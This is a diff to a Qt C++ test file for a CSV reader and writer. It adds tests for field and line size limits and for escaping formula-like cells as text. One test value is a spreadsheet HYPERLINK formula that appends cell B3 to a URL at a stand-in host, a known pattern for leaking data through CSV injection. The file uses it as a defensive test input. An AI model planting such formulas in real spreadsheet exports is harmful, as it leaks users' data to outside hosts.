@@ -49,6 +49,8 @@ private slots:
     void malformedCsvNamesItsLine();
     void writtenFieldsReadBackExactly_data();
     void writtenFieldsReadBackExactly();
+    void formulaCellsAreWrittenAsText_data();
+    void formulaCellsAreWrittenAsText();
     void consoleTextSendsToTheCommandNotTheButton_data();
     void consoleTextSendsToTheCommandNotTheButton();
     void fitsIntoThePhotoBox_data();
@@ -85,6 +87,12 @@ void CompanionLogicTest::readsSpreadsheetCsv_data()
     QTest::newRow("empty fields") << QByteArray("a,b,c\n,,\n") << ',' << QList<qint64>{1, 2} << Fields{"", "", ""};
     QTest::newRow("a byte order mark inside a field is data") << QByteArray("a,b\n1,\xEF\xBB\xBFZ\n") << ','
                                                               << QList<qint64>{1, 2} << Fields{"1", "\xEF\xBB\xBFZ"};
+    QTest::newRow("blank lines before a semicolon header") << QByteArray("\r\n\r\na;b\r\n1;Silva, Ana\r\n") << ';'
+                                                           << QList<qint64>{3, 4} << Fields{"1", "Silva, Ana"};
+    // As LibreOffice Calc saves the export again: the quote that kept formulas text is still there.
+    QTest::newRow("formula names kept as text, saved again by LibreOffice")
+        << QByteArray("\"rowid\",\"Nome\"\n1,\"'=1+2\"\n2,\"''=x\"\n3,\"'-3\"\n4,\"'Ana\"\n") << ','
+        << QList<qint64>{1, 2, 3, 4, 5} << Fields{"4", "'Ana"};
 }
 
 void CompanionLogicTest::readsSpreadsheetCsv()
@@ -114,6 +122,13 @@ void CompanionLogicTest::malformedCsvNamesItsLine_data()
     QTest::newRow("quote inside an unquoted field") << QByteArray("a,b\r\n1,2\r\n3,O\"Brien\r\n") << "linha 3:";
     QTest::newRow("text after a closing quote") << QByteArray("a,b\n1,\"Ana\"x\n") << "linha 2:";
     QTest::newRow("quote never closed") << QByteArray("a,b\n1,2\n\n3,\"Ana\nSilva\n") << "linha 4:";
+    QTest::newRow("a field over 1 MB") << "a,b\n1,2\n3," + QByteArray(companion::MaxFieldBytes + 1, 'x') + "\n"
+                                       << "linha 3: um campo passa de 1 MB";
+    QTest::newRow("a quoted field over 1 MB") << "a,b\n1,\"" + QByteArray(companion::MaxFieldBytes + 1, '\n') + "\"\n"
+                                              << "linha 2: um campo passa de 1 MB";
+    const QByteArray field(companion::MaxFieldBytes - 16, 'y');
+    QTest::newRow("a line over 4 MB") << "a,b,c,d,e\n1,2,3,4,5\n" + field + ',' + field + ',' + field + ',' + field + ',' + field + "\n"
+                                      << "linha 3: a linha passa de 4 MB";
 }
 
 void CompanionLogicTest::malformedCsvNamesItsLine()
@@ -143,6 +158,45 @@ void CompanionLogicTest::writtenFieldsReadBackExactly_data()
     QTest::newRow("NUL and other control bytes") << QByteArray("A\0B\x01\x1f", 5);
     QTest::newRow("byte order mark first") << QByteArray("\xEF\xBB\xBF" "Ana");
     QTest::newRow("not UTF-8") << QByteArray("Jo\xe3o");
+    QTest::newRow("a formula") << QByteArray("=HYPERLINK(\"http://x/?\"&B3,\"Ver foto\")");
+    QTest::newRow("plus, minus, at") << QByteArray("+1-2@3");
+    QTest::newRow("minus") << QByteArray("-3");
+    QTest::newRow("at") << QByteArray("@SUM(A1)");
+    QTest::newRow("CR at the start") << QByteArray("\rAna");
+    QTest::newRow("a quote before a formula") << QByteArray("'=1+2");
+    QTest::newRow("two quotes before a formula") << QByteArray("''-3");
+    QTest::newRow("a quote before a name") << QByteArray("'Ana");
+}
+
+void CompanionLogicTest::formulaCellsAreWrittenAsText_data()
+{
+    QTest::addColumn<QByteArray>("field");
+    QTest::addColumn<QByteArray>("written");
+
+    QTest::newRow("equals") << QByteArray("=1+2") << QByteArray("'=1+2");
+    QTest::newRow("a formula with a comma, quoted") << QByteArray("=HYPERLINK(\"u\",\"v\")") << QByteArray("\"'=HYPERLINK(\"\"u\"\",\"\"v\"\")\"");
+    QTest::newRow("plus") << QByteArray("+5") << QByteArray("'+5");
+    QTest::newRow("minus") << QByteArray("-3") << QByteArray("'-3");
+    QTest::newRow("at") << QByteArray("@SUM(A1)") << QByteArray("'@SUM(A1)");
+    QTest::newRow("tab") << QByteArray("\tAna") << QByteArray("'\tAna");
+    QTest::newRow("carriage return") << QByteArray("\rAna") << QByteArray("\"'\rAna\"");
+    QTest::newRow("a quote before a formula gets one more") << QByteArray("'=x") << QByteArray("''=x");
+    QTest::newRow("a quote before a name stays as it is") << QByteArray("'Ana") << QByteArray("'Ana");
+    QTest::newRow("a formula sign inside stays as it is") << QByteArray("Ana=Rui") << QByteArray("Ana=Rui");
+}
+
+void CompanionLogicTest::formulaCellsAreWrittenAsText()
+{
+    QFETCH(QByteArray, field);
+    QFETCH(QByteArray, written);
+
+    QByteArray csv;
+    companion::CsvWriter writer(&csv);
+    writer.field(qint64(-7));
+    writer.field(field);
+    writer.endRow();
+    // Numbers are numbers, not text: no quote.
+    QCOMPARE(csv, "-7," + written + "\r\n");
 }
 
 void CompanionLogicTest::writtenFieldsReadBackExactly()
